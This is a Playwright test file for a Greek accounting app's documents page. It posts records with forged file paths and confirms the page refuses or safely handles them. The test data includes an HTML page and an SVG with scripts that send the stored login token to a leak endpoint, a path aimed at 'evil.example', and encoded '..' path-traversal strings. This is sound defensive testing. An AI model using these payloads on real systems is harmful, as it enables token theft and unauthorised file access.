/*
 * Opens the documents page in a browser and checks how the files attached to externally issued
 * documents are shown, downloaded or refused. Two tests post records with forged file paths and
 * then go through each record's details dialog, while another opens a seeded PDF in a new tab.
 * Route handlers and listeners fill arrays as the page works, so they must be in place before the
 * navigation; the arrays are compared at the end, once every dialog has had its turn.
 */
import { expect, test, type Page } from './fixtures.ts';
import { signInThroughApi as signIn } from './helpers.ts';

// The worker's server outlives a test, so without the reset the posted records would still be
// listed in the next one.
test.beforeEach(async ({ request }) => {
  await request.post('/__demo/reset');
});

// What a stored page or SVG would do if it ran as a page of the app: hand the token to another address.
const LEAK = "fetch('/__leak?token=' + encodeURIComponent(localStorage.getItem('token') || 'none'))";
const FORGED_PAGE = `<!doctype html><html><body><h1>Τιμολόγιο</h1><script>${LEAK}</script></body></html>`;
/**
 * The script is planted twice, as a load handler and as an element, so either way of running it
 * would be noticed. The width of 40 is read back later as proof that the picture was drawn.
 */
const FORGED_SVG = `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="40" onload="${LEAK.replace(/'/g, '&apos;')}"><script>${LEAK}</script><rect width="40" height="40" fill="red"/></svg>`;

async function openDetails(page: Page, number: string | RegExp) {
  const external = page.getByRole('button', { name: /^Παραστατικά από άλλη πλατφόρμα/ });
  // The section opens by itself once its list is in: read its state only after that.
  await expect(page.getByText(/^Αρχειοθέτηση παραστατικών που εκδίδονται με άλλα μέσα ή λογισμικό \([1-9]\d*\)$/)).toBeVisible();
  // Clicking only while collapsed lets a test call this repeatedly on one page.
  if ((await external.getAttribute('aria-expanded')) !== 'true') await external.click();
  await page.locator('tr', { hasText: number }).getByRole('button', { name: 'Προβολή' }).click();
  return page.getByRole('dialog', { name: 'Παραστατικό από άλλη πλατφόρμα' });
}

test('a stored file opens by a type of the client’s choosing: a forged page or SVG never runs as a page of the app', async ({ page, request }) => {
  const token = await signIn(page, request, 'accountant@demo.gr');
  const today = new Date().toISOString().slice(0, 10);
  // Glued straight after an origin, the third path turns the real host into user info, and what
  // follows the "@" becomes the host.
  for (const [documentNumber, filePath] of [
    ['EXT-HTML', '/uploads/external-platform-documents/forged.html'],
    ['EXT-SVG', '/uploads/external-platform-documents/forged.svg'],
    ['EXT-AT', '@evil.example/uploads/x.pdf'],
  ]) {
    const created = await request.post('/api/external-platform-documents', {
      headers: { Authorization: `Bearer ${token}` },
      data: { documentNumber, documentDate: today, customerName: 'Πελάτης', totalAmount: 10, vatAmount: 2.4, filePath },
    });
    expect(created.ok()).toBe(true);
  }
  // A server that serves uploads publicly with the type they were stored with.
  const fileRequests: Array<string | null> = [];
  // Routing on the context, not the page, also covers any tab the page might open.
  await page.context().route('**/uploads/external-platform-documents/forged.*', async (route) => {
    fileRequests.push(await route.request().headerValue('authorization'));
    const svg = route.request().url().endsWith('.svg');
    await route.fulfill({ status: 200, contentType: svg ? 'image/svg+xml' : 'text/html', body: svg ? FORGED_SVG : FORGED_PAGE });
  });
  const leaks: string[] = [];
  await page.context().route('**/__leak**', async (route) => {
    leaks.push(route.request().url());
    await route.fulfill({ status: 204 });
  });
  const popups: string[] = [];
  // The test's own page already exists, so only pages opened from here on are counted.
  page.context().on('page', (opened) => popups.push(opened.url()));
  const errors: string[] = [];
  page.on('pageerror', (error) => errors.push(error.message));

  await page.goto('/documents');

  // A stored page is downloaded, never opened.
  let details = await openDetails(page, 'EXT-HTML');
  // The wait starts before the click, or a quick download could be missed.
  const download = page.waitForEvent('download');
  await details.getByRole('button', { name: 'Άνοιγμα σε νέο παράθυρο' }).click();
  expect((await download).suggestedFilename()).toBe('forged.html');
  await details.getByRole('button', { name: 'Κλείσιμο' }).first().click();

  // An SVG is only a picture from a data address.
  details = await openDetails(page, 'EXT-SVG');
  await details.getByRole('button', { name: 'Άνοιγμα σε νέο παράθυρο' }).click();
  const picture = details.getByRole('img', { name: 'Το αρχείο του παραστατικού' });
  await expect(picture).toBeVisible();
  // The prefix is 26 characters long: 5 for "data:", 13 for the type and 8 for ";base64,". A
  // picture still loading would give false and a broken one 0, instead of 40.
  expect(await picture.evaluate((img: HTMLImageElement) => [img.src.slice(0, 26), img.complete && img.naturalWidth])).toEqual(['data:image/svg+xml;base64,', 40]);
  await details.getByRole('button', { name: 'Κλείσιμο' }).first().click();

  // A path that begins with "@" would name another host: refused in Greek, nothing fetched.
  details = await openDetails(page, 'EXT-AT');
  await expect(details.getByRole('alert')).toHaveText('Η διαδρομή του αρχείου δεν είναι έγκυρη.');
  // Checked after the alert is visible, because a count of zero would also pass on a dialog not
  // yet rendered.
  await expect(details.getByRole('button', { name: 'Άνοιγμα σε νέο παράθυρο' })).toHaveCount(0);
  await details.getByRole('button', { name: 'Κλείσιμο' }).first().click();

  // One request per forged file, each with the token. A plain navigation to the file would have
  // added a null.
  expect(fileRequests).toEqual([`Bearer ${token}`, `Bearer ${token}`]);
  expect(popups).toEqual([]);
  expect(leaks).toEqual([]);
  expect(errors).toEqual([]);
});

test('a stored PDF behind the token opens in a new tab as a PDF of the page’s own making', async ({ page, request }) => {
  await signIn(page, request, 'accountant@demo.gr');
  await page.goto('/documents');
  const details = await openDetails(page, /EXT-\d{4}-0001/);
  const popup = page.waitForEvent('popup');
  await details.getByRole('button', { name: 'Άνοιγμα σε νέο παράθυρο' }).click();
  const tab = await popup;
  expect(tab.url()).toMatch(/^blob:http:\/\/127\.0\.0\.1:\d+\/[0-9a-f-]{36}$/);
  // The type alone is only a label, so the first five bytes are read too: they show that the
  // content itself is a PDF.
  const shown = await tab.evaluate(async (address) => {
    const blob = await (await fetch(address)).blob();
    return [blob.type, new TextDecoder().decode((await blob.arrayBuffer()).slice(0, 5))];
  }, tab.url());
  expect(shown).toEqual(['application/pdf', '%PDF-']);
});

test('a stored path that climbs out of the uploads offers no preview and fetches nothing, while a stored upload still previews', async ({ page, request }) => {
  const token = await signIn(page, request, 'accountant@demo.gr');
  const today = new Date().toISOString().slice(0, 10);
  // The first resolves to /api/auth/me. In the second, URL parsing treats %2e%2e as "..", giving
  // /api/users. The third climbs two levels, to /__demo/requests. The fourth holds encoded
  // backslashes and climbs only once they are decoded.
  const forged = [
    ['EXT-DOT', '/uploads/../api/auth/me'],
    ['EXT-ENC', '/uploads/%2e%2e/api/users'],
    ['EXT-DEMO', '/x/uploads/../../__demo/requests'],
    ['EXT-BACK', '/uploads/..%5C..%5Capi%5Cusers'],
  ];
  for (const [documentNumber, filePath] of forged) {
    const created = await request.post('/api/external-platform-documents', {
      headers: { Authorization: `Bearer ${token}` },
      data: { documentNumber, documentDate: today, customerName: 'Πελάτης', totalAmount: 10, vatAmount: 2.4, filePath },
    });
    expect(created.ok()).toBe(true);
  }
  // The client's own calls go through its HTTP client; a file is fetched apart from it.
  const fetched: string[] = [];
  // The pathname is recorded after URL parsing, so a climbing path would appear as the address it
  // really reached.
  page.on('request', (sent) => {
    if (sent.resourceType() === 'fetch') fetched.push(new URL(sent.url()).pathname);
  });

  await page.goto('/documents');
  for (const [documentNumber] of forged) {
    const details = await openDetails(page, documentNumber);
    await expect(details.getByRole('alert')).toHaveText('Η διαδρομή του αρχείου δεν είναι έγκυρη.');
    await expect(details.getByRole('button', { name: 'Προβολή αρχείου' })).toHaveCount(0);
    await expect(details.getByRole('button', { name: 'Άνοιγμα σε νέο παράθυρο' })).toHaveCount(0);
    await details.getByRole('button', { name: 'Κλείσιμο' }).first().click();
    // Each record's dialog has the same name, so the old one must be gone before the next is
    // looked up. Role queries also skip hidden elements, so a row behind an open modal could pass
    // the zero count for nothing.
    await expect(details).toBeHidden();
    await expect(page.locator('tr', { hasText: documentNumber }).getByRole('button', { name: 'Αρχείο' })).toHaveCount(0);
  }

  // The seeded scan still previews from its row and can be saved.
  await page.locator('tr', { hasText: /EXT-\d{4}-0001/ }).getByRole('button', { name: 'Αρχείο' }).click();
  const preview = page.getByRole('dialog', { name: 'Προβολή Παραστατικού' });
  await expect(preview.getByTitle('Προβολή PDF')).toBeVisible();
  await expect(preview.getByRole('button', { name: 'Αποθήκευση' })).toBeVisible();
  // Exactly one entry: the seeded scan was fetched once, and the four forged records added
  // nothing.
  expect(fetched).toEqual(['/uploads/external-platform-documents/ext-scan-1.pdf']);
});
